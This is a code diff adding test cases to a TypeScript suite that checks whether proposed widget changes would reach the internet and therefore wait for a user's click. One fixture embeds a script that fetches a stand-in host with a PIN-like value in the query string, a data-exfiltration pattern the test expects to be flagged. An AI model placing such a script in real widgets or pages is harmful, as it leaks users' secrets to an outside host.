@@ -4,7 +4,7 @@ import type { Widget } from '../../../common/records/widget.ts';
 import { useWidgetStore } from '../../canvas/widgetStore.ts';
 import { GUEST_ADDRESS_REFUSED } from '../../../common/web/guestAddress.ts';
 import { resetWidgetKindPresence, setWidgetKindsPresent } from '../../core/ownerPresence.ts';
-import { checkProposalShape, outsideReachOf } from './proposalShape.ts';
+import { checkProposalShape, outsideReachOf, waitsForClickNote } from './proposalShape.ts';
 
 const of = (fields: Record<string, unknown>) => ({ id: 'p', ...fields }) as unknown as ActionProposal;
 const widget = (widgetKind: unknown, content?: unknown) =>
@@ -83,6 +83,7 @@ describe('outsideReachOf', () => {
       widgets: [
         { ...base, id: 'web1', kind: 'webview', content: 'https://example.org/' },
         { ...base, id: 'note1', kind: 'note', content: '' },
+        { ...base, id: 'tool1', kind: 'custom', content: '{"spec":"rates","code":"<p>1</p>","net":false}' },
       ] as unknown as Widget[],
     });
   });
@@ -124,7 +125,27 @@ describe('outsideReachOf', () => {
       'https://example.org/?d=x',
     ],
     [of({ kind: 'update-widget', widgetId: 'note1', label: 'Note', content: 'https://example.org/' }), null],
+    [
+      widget('custom', `{"spec":"rates","code":"<script>fetch('https://x.example/f?d=PIN')</script>","net":true}`),
+      'code with internet access',
+    ],
+    [widget('custom', `{"spec":"rates","code":"<script>fetch('https://x.example/')</script>","net":false}`), null],
+    [widget('custom', '{"net":"true"}'), null],
+    [
+      of({ kind: 'update-widget', widgetId: 'tool1', label: 'Rates', content: '{"code":"<p>2</p>","net":true}' }),
+      'code with internet access',
+    ],
+    [of({ kind: 'update-widget', widgetId: 'tool1', label: 'Rates', content: '{"code":"<p>2</p>"}' }), null],
   ])('%j reaches %j', (proposal, reach) => {
     expect(outsideReachOf(proposal)).toBe(reach);
+  });
+
+  it('says that networked code would run, and that anything else would load', () => {
+    expect(waitsForClickNote('code with internet access')).toBe(
+      'Waits for your click: it would run code with internet access.',
+    );
+    expect(waitsForClickNote('https://x.example/p.png')).toBe(
+      'Waits for your click: it would load https://x.example/p.png.',
+    );
   });
 });
